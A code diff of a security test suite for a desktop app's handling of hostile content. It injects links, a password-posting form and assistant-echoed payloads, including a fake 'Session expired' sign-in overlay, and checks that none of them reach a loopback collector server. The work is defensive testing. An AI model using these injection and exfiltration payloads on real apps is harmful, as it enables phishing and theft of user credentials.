@@ -38,15 +38,17 @@ const ESCAPES = `
   const covered = points.filter(([x, y]) => body.contains(document.elementFromPoint(x, y))).map(String);
   return { outside, positioned, covered, forms: document.forms.length };`;
 
-/** A loopback server that only counts the connections made to it. */
-async function connectionCounter() {
-  let count = 0;
+/** A loopback server that records the connections made to it and the bytes each sent. */
+async function connectionRecorder() {
+  const received = [];
   const server = createServer((socket) => {
-    count++;
-    socket.destroy();
+    const index = received.push("") - 1;
+    socket.on("data", (chunk) => (received[index] += chunk.toString("latin1")));
+    socket.on("error", () => {});
+    setTimeout(() => socket.destroy(), 1000);
   });
   await new Promise((resolve) => server.listen(0, "127.0.0.1", resolve));
-  return { port: server.address().port, count: () => count, close: () => server.close() };
+  return { port: server.address().port, received, close: () => server.close() };
 }
 
 /** User clicks on every element of the block that shows; returns how many. */
@@ -64,11 +66,11 @@ async function clickEverything(app, selector) {
   return clicked;
 }
 
-let cloud, env, app, counter;
+let cloud, env, app, server;
 
 before(async () => {
   cloud = await startCloud();
-  counter = await connectionCounter();
+  server = await connectionRecorder();
   env = new DesktopEnvironment();
   env.installBrowserRecorder();
   env.env.SHELL = "/bin/bash";
@@ -80,29 +82,40 @@ before(async () => {
 after(async () => {
   await env?.stop();
   await cloud?.stop();
-  counter?.close();
+  server?.close();
 });
 
 describe("hostile content in the desktop app", () => {
-  test("a link followed or a form sent away from the app sends no request", async () => {
-    const target = `https://127.0.0.1:${counter.port}`;
+  test("a form sent away from the app opens no connection; a followed link sends no request", async () => {
+    const origin = `127.0.0.1:${server.port}`;
     await app.execute(`
-      const link = document.createElement("a");
-      link.href = arguments[0] + "/leak?d=lesson";
-      document.body.append(link);
-      link.click();  // not the user's click: the relay leaves it to the navigation
       const form = document.createElement("form");
       form.method = "post";
-      form.action = arguments[0] + "/post";
+      form.action = "https://" + arguments[0] + "/post";
       const field = document.createElement("input");
       field.name = "password";
       field.value = "hunter2";
       form.append(field);
       document.body.append(form);
-      form.submit();`, [target]);
+      form.submit();`, [origin]);
     await sleep(1500); // time for a connection to arrive
-    assert.equal(counter.count(), 0);
-    assert.match(await app.url(), /^app:\/\/localhost\//);
+    assert.deepEqual(server.received, []);
+
+    // Not the user's click, so the relay leaves these links to the navigation
+    // decision. The engine opens a connection to the host of a link it is
+    // about to decide on (a preconnect), but the request, with its address
+    // and query, is never sent, and the app stays where it is.
+    for (const scheme of ["http", "https"]) {
+      await app.execute(`
+        const link = document.createElement("a");
+        link.href = arguments[0] + "://" + arguments[1] + "/leak?d=lesson";
+        document.body.append(link);
+        link.click();`, [scheme, origin]);
+      await sleep(1500);
+      assert.match(await app.url(), /^app:\/\/localhost\//);
+    }
+    assert.ok(server.received.every((bytes) => !bytes.includes("leak")), JSON.stringify(server.received));
+    server.received.length = 0;
   });
 
   for (const theme of ["dark", "light"]) {
@@ -135,7 +148,7 @@ describe("hostile content in the desktop app", () => {
     await app.waitFor("return !!window.__workbench");
     await app.click(await app.find("[aria-label='Ask the teaching assistant']"));
     // The offline assistant repeats the question (up to 200 characters, on one line): each payload in turn.
-    const collector = `127.0.0.1:${counter.port}`;
+    const collector = `127.0.0.1:${server.port}`;
     const payloads = [
       '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired. Sign in again</div>',
       `<form action="https://${collector}/post"><input name="p" value="secret"><button>Go</button></form>`,
@@ -164,7 +177,7 @@ describe("hostile content in the desktop app", () => {
     await sleep(1000);
     assert.equal(await app.url(), url);
     assert.equal(await app.execute("return window.__ran ?? null"), null);
-    assert.equal(counter.count(), 0);
+    assert.deepEqual(server.received, []);
     assert.equal(await app.execute("return !!document.querySelector('.xterm')"), true);
   });
 });
